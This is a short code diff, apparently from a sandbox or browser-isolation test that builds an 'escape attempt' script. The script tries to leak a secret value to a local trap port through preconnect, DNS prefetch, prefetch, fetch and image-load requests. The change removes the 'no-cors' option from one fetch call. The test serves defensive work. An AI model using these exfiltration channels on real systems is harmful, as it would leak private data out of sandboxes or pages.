@@ -66,7 +66,7 @@ export function escapeAttemptScript(trap: { tcpPort: number; udpPort: number }, 
     hint('preconnect', 'http://${tcp}');
     hint('dns-prefetch', '//${secret}.example');
     const prefetched = hint('prefetch', 'http://${tcp}/prefetch');
-    const fetched = await fetch('http://${tcp}/fetch?${secret}', { mode: 'no-cors' }).then(() => 'answered', () => 'failed');
+    const fetched = await fetch('http://${tcp}/fetch?${secret}').then(() => 'answered', () => 'failed');
     const image = new Image();
     const imaged = ended(image);
     image.src = 'http://${tcp}/image?${secret}';
